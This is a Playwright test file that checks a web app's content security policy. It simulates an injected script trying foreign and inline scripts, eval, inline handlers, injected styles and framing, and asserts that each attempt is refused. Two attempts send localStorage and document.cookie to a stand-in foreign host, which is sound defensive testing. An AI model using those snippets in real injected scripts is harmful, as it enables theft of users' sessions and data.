// What one script that got into the page could do, tried through the page's own DOM API: each
// attempt is refused by the content policy, reported, and never reaches the foreign origin.
import { expect, seedSignedIn, test } from "./fixtures";

const foreign = "https://elsewhere.example";

declare global {
  interface Window {
    /** Set only by code the policy should have kept from running. */
    __xuyingRan?: string;
  }
}

interface Attempt {
  name: string;
  /** The directive that refuses it, as the browser reports it. */
  directive: string;
  run: (origin: string) => Promise<void>;
}

const attempts: Attempt[] = [
  {
    name: "a script tag from another origin",
    directive: "script-src-elem",
    run: async (origin) => {
      const script = document.createElement("script");
      script.src = `${origin}/steal.js`;
      document.head.append(script);
    },
  },
  {
    name: "an inline script tag",
    directive: "script-src-elem",
    run: async () => {
      const script = document.createElement("script");
      script.textContent = "window.__xuyingRan = 'inline';";
      document.body.append(script);
    },
  },
  {
    name: "an inline event handler",
    directive: "script-src-attr",
    run: async () => {
      const image = document.createElement("img");
      image.setAttribute("onerror", "window.__xuyingRan = 'handler'");
      image.src = "/no-such-picture.png";
      document.body.append(image);
    },
  },
  {
    name: "eval",
    directive: "script-src",
    // Later, from the page's own task: code the test tool runs directly may always eval.
    run: () =>
      new Promise<void>((done) => {
        setTimeout(() => {
          try {
            // biome-ignore lint/security/noGlobalEval: the attempt under test.
            eval("window.__xuyingRan = 'eval'");
          } catch {
            // refused: what the test expects
          }
          done();
        }, 0);
      }),
  },
  {
    name: "posting what it read to another origin",
    directive: "connect-src",
    run: async (origin) => {
      const loot = JSON.stringify({ ...window.localStorage });
      await fetch(`${origin}/collect`, { method: "POST", body: loot }).catch(() => undefined);
    },
  },
  {
    name: "a picture address carrying what it read",
    directive: "img-src",
    run: async (origin) => {
      const image = new Image();
      image.src = `${origin}/pixel.gif?d=${encodeURIComponent(document.cookie)}`;
      document.body.append(image);
    },
  },
  {
    name: "a style sheet from another origin",
    directive: "style-src-elem",
    run: async (origin) => {
      const link = document.createElement("link");
      link.rel = "stylesheet";
      link.href = `${origin}/look.css`;
      document.head.append(link);
    },
  },
  {
    name: "a style element with rules in it",
    directive: "style-src-elem",
    run: async () => {
      const style = document.createElement("style");
      style.textContent = "body { visibility: hidden; }";
      document.head.append(style);
    },
  },
  {
    name: "a style attribute written as markup",
    directive: "style-src-attr",
    run: async () => {
      const cover = document.createElement("div");
      cover.setAttribute("style", "position: fixed; inset: 0; background: white;");
      document.body.append(cover);
    },
  },
];

test.describe("the content policy", () => {
  for (const attempt of attempts) {
    test(`refuses ${attempt.name}`, async ({ page, request, policyViolations }) => {
      const reached: string[] = [];
      // Were the policy missing, the foreign origin would answer and its script would run.
      await page.route(`${foreign}/**`, (route) => {
        reached.push(route.request().url());
        return route.fulfill({
          status: 200,
          contentType: "application/javascript",
          body: "window.__xuyingRan = 'foreign';",
        });
      });
      await seedSignedIn(page, request);
      await page.goto("/");
      await expect(page.getByRole("textbox", { name: "此刻的絮影" })).toBeVisible();

      await page.evaluate(attempt.run, foreign);

      await expect
        .poll(() => policyViolations.map((report) => report.directive))
        .toContain(attempt.directive);
      expect(await page.evaluate(() => window.__xuyingRan)).toBeUndefined();
      expect(reached).toEqual([]);
      // Taken: these reports were provoked on purpose.
      policyViolations.splice(0);
    });
  }

  test("runs the app itself with nothing refused, fonts switched in", async ({
    page,
    request,
    policyViolations,
  }) => {
    await seedSignedIn(page, request);
    await page.goto("/");
    await expect(page.getByRole("textbox", { name: "此刻的絮影" })).toBeVisible();
    const sheets = page.locator("link[data-font-sheet]");
    await expect(sheets).not.toHaveCount(0);
    for (const sheet of await sheets.all()) await expect(sheet).toHaveAttribute("media", "all");
    expect(await page.locator("[onload], [onerror], [onclick]").count()).toBe(0);
    expect(policyViolations).toEqual([]);
  });

  test("keeps any other page from framing the app", async ({ page }) => {
    const own = process.env.XUYING_E2E_ORIGIN;
    if (!own) throw new Error("The service for browser tests was not started.");
    // A page of no origin of ours, with no policy of its own, framing the host page.
    await page.setContent(`<iframe title="framed" src="${own}/"></iframe>`);
    await expect.poll(() => page.frames().length).toBe(2);
    const framed = page.frames().find((frame) => frame !== page.mainFrame());
    // A refused frame shows Chromium's error page, never the diary.
    await expect.poll(() => framed?.url()).toMatch(/^chrome-error:/);
  });
});
